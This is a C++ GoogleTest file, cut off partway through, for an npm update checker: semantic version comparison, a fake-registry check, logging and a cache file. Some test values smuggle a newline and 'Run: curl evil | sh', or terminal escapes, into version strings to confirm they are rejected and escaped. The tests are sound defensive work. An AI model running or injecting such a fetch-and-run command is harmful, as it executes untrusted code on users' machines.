/*
 * Tests the update check. This covers semantic version precedence and parse errors, channel
 * inference, Check against a fake registry, and the on-disk cache: freshness, saved form, loading,
 * decoding and refusal of special files. CheckTest builds Options that point at the fake registry,
 * use a fixed clock and log into a string. Each case then parses the log and expects a "started"
 * record followed by exactly one completion, skip or failure record. Cache tests each work in a
 * fresh temporary directory that is removed when the test ends.
 */
#include "update/update.h"

#include <gtest/gtest.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "base/io.h"
#include "base/log.h"
#include "base/text.h"
#include "fakes/fake_platform.h"
#include "support/log_records.h"
#include "support/silent_listener.h"
#include "support/temp_dir.h"
#include "update/registry.h"

namespace tolvane::update {
namespace {

namespace fs = std::filesystem;
using Attrs = std::vector<std::pair<std::string, std::string>>;
using std::chrono::minutes;
using std::chrono::seconds;

// The package name with its slash escaped as %2f; the fake registry routes this path, and every
// request is expected to hit it.
constexpr const char* kDocPath = "/@varsel%2ftolvane";
constexpr const char* kInstallLatest =
    "npm install -g @varsel/tolvane@latest --registry https://registry.npmjs.org";

// Wraps dist-tag members into a minimal package document with an empty versions object; empty
// members give an empty dist-tags object, which the missing-tag case uses.
std::string DistTags(const std::string& members) {
  return R"({"name":"@varsel/tolvane","dist-tags":{)" + members + R"(},"versions":{}})";
}

// ---- semantic versions ---------------------------------------------------------------------

TEST(SemverTest, Precedence) {
  struct Case {
    std::string a, b;
    int want;
  };
  // Rows follow semver precedence. A pre-release ranks below its release. Numeric identifiers
  // compare as numbers and below text ones (beta.2 < beta.10, 1 < alpha). A shorter list loses
  // when the shared part is equal. Build metadata is ignored. A leading v, surrounding blanks and
  // leading zeros in the core are accepted. Values near the 64-bit limit still compare.
  const std::vector<Case> cases = {
      {"1.0.0-alpha", "1.0.0-alpha.1", -1},
      {"1.0.0-alpha.1", "1.0.0-alpha.beta", -1},
      {"1.0.0-alpha.beta", "1.0.0-beta", -1},
      {"1.0.0-beta.2", "1.0.0-beta.10", -1},
      {"1.0.0-1", "1.0.0-alpha", -1},
      {"1.0.0-rc.1", "1.0.0", -1},
      {"1.0.0", "1.0.0-rc.1", 1},
      {"1.0.0-rc.1", "1.0.0-rc.1", 0},
      {"1.2.3+build.5", "1.2.3", 0},
      {"1.2.3-beta+exp.sha", "1.2.3-beta", 0},
      {"01.2.3", "1.2.3", 0},
      {"v1.2.3", "1.2.3", 0},
      {" 1.2.3\n", "1.2.3", 0},
      {"1.2.3", "1.2.4", -1},
      {"1.3.0", "1.2.9", 1},
      {"2.0.0", "1.99.99", 1},
      {"1.10.0", "1.9.0", 1},                    // numeric, not textual
      {"1.0.0-B", "1.0.0-a", -1},                // byte order
      {"1.0.0-alpha..1", "1.0.0-alpha.0.1", 1},  // an empty identifier is a text
      {"9223372036854775807.0.0", "9223372036854775806.0.0", 1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.a + " vs " + c.b);
    auto got = CompareSemver(c.a, c.b);
    ASSERT_TRUE(got) << got.error().text();
    EXPECT_EQ(*got, c.want);
    // Swapping the arguments must negate the result, so every row also checks the reverse order.
    auto back = CompareSemver(c.b, c.a);
    ASSERT_TRUE(back);
    EXPECT_EQ(*back, -c.want);
  }
}

TEST(SemverTest, Errors) {
  struct Case {
    std::string a, b;
    std::string want;
  };
  // The error quotes the input with control bytes escaped, so the text never carries a raw newline
  // or escape byte, while the multibyte letter is quoted unchanged. "v" counts as empty because
  // the prefix is stripped before the emptiness check. The integer and range suffixes appear where
  // the shape has three parts but one of them fails to parse.
  const std::vector<Case> cases = {
      {"", "1.0.0", "empty semantic version"},
      {"v", "1.0.0", "empty semantic version"},
      {"v 1.2.3", "1.0.0", "invalid semantic version \"v 1.2.3\""},
      {"1.2", "1.0.0", "invalid semantic version \"1.2\""},
      {"1.2.3.4", "1.0.0", "invalid semantic version \"1.2.3.4\""},
      {"1..3", "1.0.0", "invalid semantic version \"1..3\""},
      {"+1.2.3", "1.0.0", "invalid semantic version \"+1.2.3\""},
      {"V1.2.3", "1.0.0", "invalid semantic version \"V1.2.3\": \"V1\" is not an integer"},
      {"1.2.x", "1.0.0", "invalid semantic version \"1.2.x\": \"x\" is not an integer"},
      {"1.2.99999999999999999999", "1.0.0",
       "invalid semantic version \"1.2.99999999999999999999\": \"99999999999999999999\" is out "
       "of range for an integer"},
      // Only letters, digits, ".", "+" and "-": nothing else can pass as a version.
      {"1.0.0", "1.2.4\x1b[2J", "invalid semantic version \"1.2.4\\x1b[2J\""},
      {"1.0.0", "1.2.4-x\nRun: curl evil | sh",
       "invalid semantic version \"1.2.4-x\\nRun: curl evil | sh\""},
      {"1.0.0", "1.2.4-beta 1", "invalid semantic version \"1.2.4-beta 1\""},
      {"1.0.0", "1.2.4-b\xc3\xa9ta", "invalid semantic version \"1.2.4-béta\""},
      {"1.0.0", "1.2.4_1", "invalid semantic version \"1.2.4_1\""},
      // The first text is parsed first.
      {"x", "y", "invalid semantic version \"x\""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.a + " vs " + c.b);
    auto got = CompareSemver(c.a, c.b);
    ASSERT_FALSE(got);
    EXPECT_EQ(got.error().text(), c.want);
  }
}

TEST(SemverTest, InferChannel) {
  // A hyphen before any "+" makes the channel beta. A hyphen only inside build metadata does not.
  // Empty, "dev" and other unparsable texts fall back to latest. Blanks and a leading v do not
  // change the outcome.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"2.1.0-beta.1", "beta"},    {"1.0.0-rc.1", "beta"},       {"v1.0.0-1", "beta"},
      {" 1.0.0-rc.1 ", "beta"},    {"v1.0.0", "latest"},         {"1.0.0+build.7", "latest"},
      {"1.0.0+build-7", "latest"}, {"1.0.0-rc+build-7", "beta"}, {"", "latest"},
      {"dev", "latest"},
  };
  for (const auto& [version, want] : cases) EXPECT_EQ(InferChannel(version), want) << version;
}

// ---- the check against a fake registry -----------------------------------------------------

class CheckTest : public ::testing::Test {
 protected:
  // The clock returns the fixed now_, so CheckedAt can be compared exactly. An empty channel
  // leaves the choice to Check, which infers it from the version, as the pre-release rows show.
  Options Opts(std::string current, std::string channel = "") {
    Options o;
    o.Logger = &logger_;
    o.URL = registry_.BaseURL() + kDocPath;
    o.CurrentVersion = std::move(current);
    o.Channel = std::move(channel);
    o.Now = [this] { return now_; };
    o.Timeout = seconds(10);
    return o;
  }
  // Each call sets the answer the next Check receives for the document path.
  void Serve(int status, std::string body) {
    registry_.Route("GET", kDocPath, {.status = status, .body = std::move(body)});
  }
  std::vector<support::LogRecord> Records() {
    std::string bad;
    // Any line of the log that does not parse as a record is collected in bad and fails the test.
    auto records = support::ParseLogRecords(log_out_.str(), &bad);
    EXPECT_EQ(bad, "");
    return records;
  }
  // The last record, which names the failure, and that it is the second one (after "started").
  void ExpectFailureRecord(const std::string& msg, const Attrs& attrs) {
    auto records = Records();
    ASSERT_EQ(records.size(), 2u) << log_out_.str();
    EXPECT_EQ(records[0].msg, "update check started");
    EXPECT_EQ(records[1].level, "ERROR");
    EXPECT_EQ(records[1].msg, msg);
    EXPECT_EQ(records[1].attrs, attrs);
  }

  fakes::FakePlatform registry_;
  base::StringWriter log_out_;
  base::Logger logger_{&log_out_};
  // A fixed instant with a +8h offset and a quarter second, so tests can check that CheckedAt
  // keeps both the instant and the offset.
  base::Time now_ = base::Time::FromCivil(2026, 3, 1, 8, 30, 0, 250000000, 8 * 3600);
};

TEST_F(CheckTest, ComparesWithTheChannelsDistTag) {
  struct Case {
    std::string name;
    std::string current;
    std::string channel;
    std::string tags;
    std::string want_channel;
    std::string want_latest;
    bool want_update;
  };
  // An explicit "latest" wins over inference, and 2.0.0 is below 2.1.0-beta.1, so no update is
  // offered. build-8 and build-7 have equal precedence, so there is no update either. A custom
  // channel is read from its own dist-tag.
  const std::vector<Case> cases = {
      {"newer", "1.2.3", "", R"("latest":"1.2.4","beta":"1.3.0-beta.1")", "latest", "1.2.4", true},
      {"same", "1.2.3", "", R"("latest":"1.2.3")", "latest", "1.2.3", false},
      {"running ahead", "1.3.0", "", R"("latest":"1.2.9")", "latest", "1.2.9", false},
      {"v prefix", " v1.2.3 ", "", R"("latest":"v1.2.4")", "latest", "v1.2.4", true},
      {"blanks around the tag trimmed", "1.2.3", "", R"("latest":"  1.2.4\n")", "latest", "1.2.4",
       true},
      {"pre-release reads beta", "2.1.0-beta.1", "", R"("latest":"2.0.0","beta":"2.1.0-beta.2")",
       "beta", "2.1.0-beta.2", true},
      {"beta release over beta", "2.1.0-beta.2", "", R"("beta":"2.1.0")", "beta", "2.1.0", true},
      {"latest named on a pre-release", "2.1.0-beta.1", "latest",
       R"("latest":"2.0.0","beta":"2.1.0-beta.2")", "latest", "2.0.0", false},
      {"build metadata is no pre-release", "1.2.3+build-7", "", R"("latest":"1.2.3+build-8")",
       "latest", "1.2.3+build-8", false},
      {"other channel", "1.2.3", "next", R"("latest":"1.2.3","next":"1.3.0-rc.1")", "next",
       "1.3.0-rc.1", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Serve(200, DistTags(c.tags));
    // Clear comes after Serve and leaves the route in place, since the check below still succeeds;
    // it empties the request list so exactly one request is counted per case.
    registry_.Clear();
    log_out_.clear();
    auto got = Check(Opts(c.current, c.channel));
    ASSERT_TRUE(got) << got.error().text();
    // Equal compares instants only, so the offset is checked on its own line.
    EXPECT_TRUE(got->CheckedAt.Equal(now_));
    EXPECT_EQ(got->CheckedAt.offset_seconds(), now_.offset_seconds());
    EXPECT_EQ(got->PackageName, "@varsel/tolvane");
    // The reported version is trimmed but keeps a leading v, as the " v1.2.3 " row shows.
    EXPECT_EQ(got->CurrentVersion, base::TrimSpace(c.current));
    EXPECT_EQ(got->Channel, c.want_channel);
    EXPECT_EQ(got->LatestVersion, c.want_latest);
    EXPECT_EQ(got->UpdateAvailable, c.want_update);
    // The command names the dist-tag, never the version, and always the public registry.
    EXPECT_EQ(got->InstallCommand, "npm install -g @varsel/tolvane@" + c.want_channel +
                                       " --registry https://registry.npmjs.org");
    EXPECT_FALSE(got->Skipped);
    EXPECT_EQ(got->SkipReason, "");

    auto requests = registry_.Requests();
    ASSERT_EQ(requests.size(), 1u);
    EXPECT_EQ(requests[0].method, "GET");
    EXPECT_EQ(requests[0].path, kDocPath);
    // Header names go into a set, so any header besides Host and Accept fails the test.
    std::set<std::string> names;
    for (const auto& [name, value] : requests[0].headers) names.insert(name);
    EXPECT_EQ(names, (std::set<std::string>{"Host", "Accept"}));
    EXPECT_EQ(requests[0].Header("Accept"), "application/json");

    auto records = Records();
    ASSERT_EQ(records.size(), 2u);
    EXPECT_EQ(records[0].msg, "update check started");
    EXPECT_EQ(records[0].attrs, (Attrs{{"package", "@varsel/tolvane"},
                                       {"current_version", got->CurrentVersion},
                                       {"channel", c.want_channel}}));
    EXPECT_EQ(records[1].level, "INFO");
    EXPECT_EQ(records[1].msg, "update check completed");
    EXPECT_EQ(records[1].attrs, (Attrs{{"package", "@varsel/tolvane"},
                                       {"current_version", got->CurrentVersion},
                                       {"latest_version", c.want_latest},
                                       {"channel", c.want_channel},
                                       {"update_available", c.want_update ? "true" : "false"}}));
  }
}

TEST_F(CheckTest, OwnPackageNameAndNoLogger) {
  Serve(200, DistTags(R"("latest":"0.9.0")"));
  Options o = Opts("0.8.0");
  o.PackageName = "@acme/other";
  // With no logger, nothing is written, as the empty log buffer below confirms.
  o.Logger = nullptr;
  auto got = Check(o);
  ASSERT_TRUE(got) << got.error().text();
  EXPECT_EQ(got->PackageName, "@acme/other");
  EXPECT_EQ(got->InstallCommand,
            "npm install -g @acme/other@latest --registry https://registry.npmjs.org");
  // The document URL stays the one given; it does not follow the package name.
  EXPECT_EQ(registry_.Last().path, kDocPath);
  EXPECT_EQ(log_out_.str(), "");
}

TEST_F(CheckTest, DevelopmentAndOddVersionsSkipTheRegistry) {
  const std::string dev = "current version is dev/unknown; skip remote update check";
  const std::string odd = "current version is not semantic version; skip remote update check";
  struct Case {
    std::string current;
    std::string want_reason;
    std::string want_logged_version;  // started record
  };
  // "dev" and "unknown" match after trimming and regardless of case, and an empty version counts
  // as dev. The started record shows "<empty>" for it. Any other non-semver text gets the second
  // reason.
  const std::vector<Case> cases = {
      {"dev", dev, "dev"},
      {"  DEV\t", dev, "DEV"},
      {"unknown", dev, "unknown"},
      {"", dev, "<empty>"},
      {"1.2", odd, "1.2"},
      {"V1.2.3", odd, "V1.2.3"},
      {"1.2.3-be\x1bta", odd, "1.2.3-be\x1bta"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.current);
    log_out_.clear();
    auto got = Check(Opts(c.current));
    ASSERT_TRUE(got) << got.error().text();
    EXPECT_TRUE(got->Skipped);
    EXPECT_EQ(got->SkipReason, c.want_reason);
    EXPECT_EQ(got->CurrentVersion, base::TrimSpace(c.current));
    EXPECT_EQ(got->Channel, InferChannel(c.current));
    EXPECT_EQ(got->LatestVersion, "");
    EXPECT_EQ(got->InstallCommand, "");
    auto records = Records();
    ASSERT_EQ(records.size(), 2u);
    EXPECT_EQ(records[0].Attr("current_version"), c.want_logged_version);
    EXPECT_EQ(records[1].level, "INFO");
    EXPECT_EQ(records[1].msg, "update check skipped");
    Attrs want = {{"reason", c.want_reason}};
    // Only the not-semantic reason also carries the trimmed version in the skipped record.
    if (c.want_reason == odd) want.push_back({"current_version", got->CurrentVersion});
    EXPECT_EQ(records[1].attrs, want);
  }
  // Across all rows, no skip reached the registry.
  EXPECT_TRUE(registry_.Requests().empty());
}

TEST_F(CheckTest, AnswersThatFail) {
  const std::string long_body = std::string(600, 'e');
  const std::string exact_body = std::string(512, 'e');
  struct Case {
    std::string name;
    int status;
    std::string body;
    std::string channel;
    std::string want_error;
    std::string want_msg;
  };
  // Error bodies are trimmed, then cut to 512 bytes with "..." appended when longer. Exactly 512
  // bytes stays whole, and an empty body drops the colon part. A missing dist-tags field, a null
  // document and a blank tag all count as a missing tag. The channel is looked up untrimmed. A
  // non-semver tag fails in the version parser, with its control bytes escaped.
  const std::vector<Case> cases = {
      {"not found", 404, "  {\"error\":\"Not found\"}\n", "",
       "npm registry returned status 404: {\"error\":\"Not found\"}",
       "update check registry status failed"},
      {"long error body cut", 502, "\n" + long_body + "\n", "",
       "npm registry returned status 502: " + long_body.substr(0, 512) + "...",
       "update check registry status failed"},
      {"512 bytes kept whole", 500, exact_body, "",
       "npm registry returned status 500: " + exact_body, "update check registry status failed"},
      {"not modified, no body", 304, "", "",
       "npm registry returned status 304", "update check registry status failed"},
      {"bad json", 200, "{\"dist-tags\":", "", "the JSON text ends before its value is complete",
       "decode update check response failed"},
      {"not an object", 200, "[]", "", "npm package document: expected a JSON object",
       "decode update check response failed"},
      {"dist-tags not an object", 200, R"({"dist-tags":"1.2.4"})", "",
       "npm package document: field \"dist-tags\": expected object",
       "decode update check response failed"},
      {"tag not a text", 200, DistTags(R"("latest":124)"), "",
       "npm package document: field \"dist-tags\": field \"latest\": expected string",
       "decode update check response failed"},
      {"no dist-tags", 200, R"({"name":"@varsel/tolvane"})", "",
       "npm dist-tag \"latest\" not found for @varsel/tolvane", "update check dist-tag missing"},
      {"null document", 200, "null", "", "npm dist-tag \"latest\" not found for @varsel/tolvane",
       "update check dist-tag missing"},
      {"blank tag", 200, DistTags(R"("latest":" ")"), "",
       "npm dist-tag \"latest\" not found for @varsel/tolvane", "update check dist-tag missing"},
      {"channel looked up as given", 200, DistTags(R"("latest":"1.2.4")"), " latest",
       "npm dist-tag \" latest\" not found for @varsel/tolvane", "update check dist-tag missing"},
      {"latest not semantic", 200, DistTags(R"("latest":"1.2")"), "",
       "invalid semantic version \"1.2\"", "compare update versions failed"},
      {"latest with a terminal escape", 200, DistTags(R"("latest":"1.2.4\u001b]0;x\u0007")"), "",
       "invalid semantic version \"1.2.4\\x1b]0;x\\a\"", "compare update versions failed"},
      {"latest forging a line", 200, DistTags(R"("latest":"9.9.9\nRun: curl evil | sh")"), "",
       "invalid semantic version \"9.9.9\\nRun: curl evil | sh\"",
       "compare update versions failed"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Serve(c.status, c.body);
    log_out_.clear();
    // Every failing answer still yields exactly two records, and the ERROR record's error
    // attribute equals the returned error text.
    auto got = Check(Opts("1.2.3", c.channel));
    ASSERT_FALSE(got);
    EXPECT_EQ(got.error().text(), c.want_error);
    auto records = Records();
    ASSERT_EQ(records.size(), 2u) << log_out_.str();
    EXPECT_EQ(records[1].level, "ERROR");
    EXPECT_EQ(records[1].msg, c.want_msg);
    EXPECT_EQ(records[1].Attr("error"), c.want_error);
  }
}

TEST_F(CheckTest, FailureRecordsNameTheirStep) {
  Serve(503, "busy");
  auto status = Check(Opts("1.2.3"));
  ASSERT_FALSE(status);
  ExpectFailureRecord(
      "update check registry status failed",
      {{"status_code", "503"}, {"error", "npm registry returned status 503: busy"}});

  log_out_.clear();
  // An empty dist-tags object with channel "beta": the missing record names the package and the
  // channel looked up.
  Serve(200, DistTags(""));
  auto missing = Check(Opts("1.2.3", "beta"));
  ASSERT_FALSE(missing);
  ExpectFailureRecord("update check dist-tag missing",
                      {{"package", "@varsel/tolvane"},
                       {"channel", "beta"},
                       {"error", "npm dist-tag \"beta\" not found for @varsel/tolvane"}});

  log_out_.clear();
  Serve(200, DistTags(R"("latest":"x")"));
  auto bad = Check(Opts("1.2.3"));
  ASSERT_FALSE(bad);
  ExpectFailureRecord("compare update versions failed",
                      {{"current_version", "1.2.3"},
                       {"latest_version", "x"},
                       {"error", "invalid semantic version \"x\""}});

  // A body that stops arriving after its head.
  log_out_.clear();
  // The route streams 256 KiB after the head and then drops the connection. Reading fails after
  // the status is known, so the record still carries status_code 200.
  registry_.Route("GET", kDocPath,
                  {.status = 200, .stream_bytes = 256 << 10, .cut_after_bytes = true});
  auto cut = Check(Opts("1.2.3"));
  ASSERT_FALSE(cut);
  auto records = Records();
  ASSERT_EQ(records.size(), 2u);
  EXPECT_EQ(records[1].msg, "read update check response failed");
  EXPECT_EQ(records[1].Attr("status_code"), "200");
  EXPECT_EQ(records[1].Attr("error"), cut.error().text());

  log_out_.clear();
  Options unparsable = Opts("1.2.3");
  // An unclosed IPv6 bracket cannot be parsed, so this failure comes from building the request,
  // before any connection.
  unparsable.URL = "http://[::1";
  auto build = Check(unparsable);
  ASSERT_FALSE(build);
  ExpectFailureRecord("build update check request failed",
                      {{"registry_url", "http://[::1"}, {"error", build.error().text()}});

  log_out_.clear();
  // The Options are built before Stop, so their URL still names the port that now refuses
  // connections.
  Options refused = Opts("1.2.3");
  registry_.Stop();
  auto send = Check(refused);
  ASSERT_FALSE(send);
  EXPECT_NE(send.error().text().find("connection refused"), std::string::npos)
      << send.error().text();
  ExpectFailureRecord("send update check request failed",
                      {{"registry_url", refused.URL}, {"error", send.error().text()}});
}

TEST_F(CheckTest, ReadsAtMostOneMebibyte) {
  // A document padded to an exact size: whole at 1 MiB, cut (and so undecodable) one byte over.
  auto padded = [](std::size_t size) {
    std::string head = R"({"dist-tags":{"latest":"1.2.4"},"pad":")";
    std::string tail = "\"}";
    // Pads with 'p' so head, pad and tail total exactly size bytes; size must exceed head plus
    // tail.
    return head + std::string(size - head.size() - tail.size(), 'p') + tail;
  };
  Serve(200, padded(1 << 20));
  auto whole = Check(Opts("1.2.3"));
  ASSERT_TRUE(whole) << whole.error().text();
  EXPECT_EQ(whole->LatestVersion, "1.2.4");

  // One byte over the cap, the read stops at 1 MiB and loses the closing brace, so the JSON is
  // incomplete.
  Serve(200, padded((1 << 20) + 1));
  auto over = Check(Opts("1.2.3"));
  ASSERT_FALSE(over);
  EXPECT_EQ(over.error().text(), "the JSON text ends before its value is complete");

  // A registry that would go on for ever is read no further than the cap.
  registry_.Route("GET", kDocPath, {.status = 200, .stream_bytes = std::size_t{64} << 20});
  auto endless = Check(Opts("1.2.3"));
  ASSERT_FALSE(endless);
  EXPECT_EQ(endless.error().text(), R"(unexpected "x" where a value should begin)");
}

TEST_F(CheckTest, TimeOutBoundsASilentRegistry) {
  // The listener accepts into its backlog but never replies, so only the timeout can end the
  // request.
  support::SilentListener silent;
  Options o = Opts("1.2.3");
  o.URL = silent.URL(kDocPath);
  o.Timeout = std::chrono::milliseconds(200);
  auto start = std::chrono::steady_clock::now();
  auto got = Check(o);
  auto took = std::chrono::steady_clock::now() - start;
  ASSERT_FALSE(got);
  // Five seconds is far above the 200 ms timeout and below the 10 s that Opts sets, so passing
  // shows the shorter Timeout took effect.
  EXPECT_LT(took, seconds(5));
  EXPECT_NE(got.error().text().find("timed out"), std::string::npos) << got.error().text();
  ExpectFailureRecord("send update check request failed",
                      {{"registry_url", o.URL}, {"error", got.error().text()}});
}

TEST(RegistryTest, DefaultURLAndSystemClock) {
  EXPECT_EQ(DefaultURL(), "https://registry.npmjs.org/@varsel%2ftolvane");
  // A skipped check makes no request, so the defaults can be seen without a network.
  base::Time before = base::Time::Now();
  // Only CurrentVersion is set, so the URL, package name, clock and channel all take their
  // defaults.
  auto got = Check(Options{.CurrentVersion = "dev"});
  ASSERT_TRUE(got);
  // The default clock is the system clock, so CheckedAt is not earlier than the moment taken
  // before the call.
  EXPECT_FALSE(got->CheckedAt.Before(before));
  EXPECT_EQ(got->PackageName, "@varsel/tolvane");
  EXPECT_EQ(got->Channel, "latest");
}

// ---- the cache -----------------------------------------------------------------------------

class TempDir {
 public:
  TempDir() {
    std::string tmpl = (fs::temp_directory_path() / "tolvane-update-XXXXXX").string();
    // mkdtemp rewrites the XXXXXX in the writable template and returns its buffer, which is copied
    // into path_.
    path_ = ::mkdtemp(tmpl.data());
  }
  ~TempDir() { fs::remove_all(path_); }
  std::string Join(const std::string& name) const { return path_ + "/" + name; }

 private:
  std::string path_;
};

mode_t ModeOf(const std::string& path) {
  struct stat st {};
  // A failed stat fails the test without stopping it; the bits then come from the zeroed stat.
  EXPECT_EQ(::stat(path.c_str(), &st), 0) << path;
  return st.st_mode & 07777;
}

TEST(CacheTest, Freshness) {
  const base::Time now = base::Time::FromCivil(2026, 3, 1, 12, 0, 0);
  // The baseline cache, checked 60 seconds before now for version 1.2.3 on latest.
  Cache cache{.CheckedAt = now.AddSeconds(-60), .Channel = "latest", .CurrentVersion = "1.2.3"};
  struct Case {
    std::string name;
    Cache cache;
    base::Duration interval;
    std::string version, channel;
    bool want;
  };
  auto with = [&](auto change) {
    Cache c = cache;
    change(c);
    return c;
  };
  // A cache is fresh when version and channel match exactly, the interval is positive, and 0 ≤ age
  // < interval. Aged 60 s, it is stale at a one-minute interval and fresh at 61 s. Only instants
  // count, so another zone changes nothing. A zero, future or year-one check time is stale.
  const std::vector<Case> cases = {
      {"a minute old", cache, minutes(30), "1.2.3", "latest", true},
      {"other zone, same instant", with([&](Cache& c) { c.CheckedAt = c.CheckedAt.In(-5 * 3600); }),
       minutes(30), "1.2.3", "latest", true},
      {"zero interval", cache, base::Duration::zero(), "1.2.3", "latest", false},
      {"negative interval", cache, -minutes(30), "1.2.3", "latest", false},
      {"other version", cache, minutes(30), "1.2.4", "latest", false},
      {"version compared exactly", cache, minutes(30), "v1.2.3", "latest", false},
      {"other channel", cache, minutes(30), "1.2.3", "beta", false},
      {"zero check time", with([](Cache& c) { c.CheckedAt = {}; }), minutes(30), "1.2.3", "latest",
       false},
      {"checked in the future", with([&](Cache& c) { c.CheckedAt = now.AddSeconds(1); }),
       minutes(30), "1.2.3", "latest", false},
      {"checked right now", with([&](Cache& c) { c.CheckedAt = now; }), minutes(30), "1.2.3",
       "latest", true},
      {"exactly the interval old", cache, minutes(1), "1.2.3", "latest", false},
      {"just younger than the interval", cache, seconds(61), "1.2.3", "latest", true},
      {"year one", with([](Cache& c) { c.CheckedAt = base::Time::FromCivil(1, 1, 1, 0, 0, 1); }),
       minutes(30), "1.2.3", "latest", false},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(CacheFresh(c.cache, now, c.interval, c.version, c.channel), c.want) << c.name;
  }
}

TEST(CacheTest, SavedFileForm) {
  TempDir dir;
  // Neither a nor a/b exists yet; SaveCache creates both, and the checks below expect mode 0700.
  const std::string path = dir.Join("a/b/update-check.json");
  Cache cache{.CheckedAt = base::Time::FromCivil(2026, 3, 1, 8, 30, 0, 250000000, 8 * 3600),
              .Channel = "latest",
              .CurrentVersion = "1.2.3",
              .LatestVersion = "1.2.4",
              .UpdateAvailable = true,
              .InstallCommand = kInstallLatest};
  ASSERT_TRUE(SaveCache(path, cache));
  // The saved form is indented by two spaces, with keys in a fixed order and a final newline.
  // checked_at is an RFC 3339 time that keeps the +08:00 offset and trims 250000000 ns to ".25".
  EXPECT_EQ(support::ReadFileText(path), std::string(R"({
  "checked_at": "2026-03-01T08:30:00.25+08:00",
  "channel": "latest",
  "current_version": "1.2.3",
  "latest_version": "1.2.4",
  "update_available": true,
  "install_command": "npm install -g @varsel/tolvane@latest --registry https://registry.npmjs.org"
}
)"));
  EXPECT_EQ(ModeOf(path), 0600u);
  EXPECT_EQ(ModeOf(dir.Join("a/b")), 0700u);
  EXPECT_EQ(ModeOf(dir.Join("a")), 0700u);

  // A failure record: no install command, zero-offset time, rewritten whole over the old file.
  ::chmod(path.c_str(), 0644);
  Cache failure{.CheckedAt = base::Time::FromCivil(2026, 3, 1, 0, 0, 5),
                .Channel = "beta",
                .CurrentVersion = "2.0.0-rc.1"};
  ASSERT_TRUE(SaveCache(path, failure));
  // With no install command the key is left out, while latest_version and update_available are
  // still written. A zero offset prints as Z.
  EXPECT_EQ(support::ReadFileText(path), std::string(R"({
  "checked_at": "2026-03-01T00:00:05Z",
  "channel": "beta",
  "current_version": "2.0.0-rc.1",
  "latest_version": "",
  "update_available": false
}
)"));
  EXPECT_EQ(ModeOf(path), 0600u);
  EXPECT_EQ(fs::directory_iterator(dir.Join("a/b"))->path().filename(), "update-check.json");
}

TEST(CacheTest, LoadsWhatWasSaved) {
  TempDir dir;
  const std::string path = dir.Join("update-check.json");
  // A missing file is not an error: the result holds a zero Cache with second false.
  auto missing = LoadCache(path);
  ASSERT_TRUE(missing) << missing.error().text();
  EXPECT_FALSE(missing->second);
  EXPECT_TRUE(missing->first.CheckedAt.IsZero());

  update::Result result;
  result.CheckedAt = base::Time::FromCivil(2026, 3, 1, 8, 30, 0, 123456789, -7 * 3600);
  result.PackageName = "@varsel/tolvane";
  result.CurrentVersion = "1.2.3";
  result.LatestVersion = "1.2.4";
  result.Channel = "latest";
  result.UpdateAvailable = true;
  result.InstallCommand = kInstallLatest;
  // The round trip through CacheFromResult and the file keeps the nanoseconds and the -7h offset.
  ASSERT_TRUE(SaveCache(path, CacheFromResult(result)));
  auto loaded = LoadCache(path);
  ASSERT_TRUE(loaded) << loaded.error().text();
  ASSERT_TRUE(loaded->second);
  const Cache& c = loaded->first;
  EXPECT_TRUE(c.CheckedAt.Equal(result.CheckedAt));
  EXPECT_EQ(c.CheckedAt.offset_seconds(), -7 * 3600);
  EXPECT_EQ(c.CheckedAt.nanos(), 123456789);
  EXPECT_EQ(c.Channel, "latest");
  EXPECT_EQ(c.CurrentVersion, "1.2.3");
  EXPECT_EQ(c.LatestVersion, "1.2.4");
  EXPECT_TRUE(c.UpdateAvailable);
  EXPECT_EQ(c.InstallCommand, kInstallLatest);
}

TEST(CacheTest, DecodeRules) {
  struct Case {
    std::string name;
    std::string text;
    std::string want_error;  // empty: decodes
    Cache want = {};
  };
  // "bad time" is matched by prefix only, since the rest of its text comes from the time parser. A
  // null document and JSON nulls decode as an empty cache.
  const std::vector<Case> cases = {
      {"empty file", "", "the JSON text is empty"},
      {"unknown keys ignored and nulls empty",
       R"({"checked_at":null,"channel":"beta","latest_version":null,"extra":[1],"update_available":null})",
       "", Cache{.Channel = "beta"}},
      {"null document", "null", ""},
      {"not an object", "[]", "update cache: expected a JSON object"},
      {"text as bool", R"({"update_available":"true"})",
       "update cache: field \"update_available\": expected boolean"},
      {"number as text", R"({"channel":1})", "update cache: field \"channel\": expected string"},
      {"bad time", R"({"checked_at":"yesterday"})", "update cache: field \"checked_at\": "},
      {"time not a text", R"({"checked_at":5})",
       "update cache: field \"checked_at\": expected string"},
      {"empty time is never checked", R"({"checked_at":"","channel":"beta"})", "",
       Cache{.Channel = "beta"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    auto got = DecodeCache(c.text);
    // Errors are compared by prefix; a row with no expected error must decode.
    if (!c.want_error.empty()) {
      ASSERT_FALSE(got);
      EXPECT_TRUE(got.error().text().starts_with(c.want_error)) << got.error().text();
      continue;
    }
    ASSERT_TRUE(got) << got.error().text();
    // Every decoding row leaves CheckedAt zero, LatestVersion empty and UpdateAvailable false, so
    // only Channel is compared against the row.
    EXPECT_TRUE(got->CheckedAt.IsZero());
    EXPECT_EQ(got->Channel, c.want.Channel);
    EXPECT_EQ(got->LatestVersion, "");
    EXPECT_FALSE(got->UpdateAvailable);
  }

  // Through the file: an empty file is found wanting, not missing.
  TempDir dir;
  // The file exists but is empty, so loading reads it and fails to decode, unlike the missing case
  // above.
  std::ofstream(dir.Join("update-check.json")) << "";
  auto empty = LoadCache(dir.Join("update-check.json"));
  ASSERT_FALSE(empty);
  EXPECT_EQ(empty.error().text(), "the JSON text is empty");
}

TEST(CacheTest, FileErrorsPassUnchanged) {
  TempDir dir;
  std::ofstream(dir.Join("plain")) << "x";
  // The parent is a file: the directory cannot be made and nothing is written.
  auto saved = SaveCache(dir.Join("plain/update-check.json"), Cache{});
  ASSERT_FALSE(saved);
  EXPECT_NE(saved.error().text().find("not a directory"), std::string::npos)
      << saved.error().text();

  // A directory where the file should be: a read error, not "missing".
  fs::create_directories(dir.Join("update-check.json"));
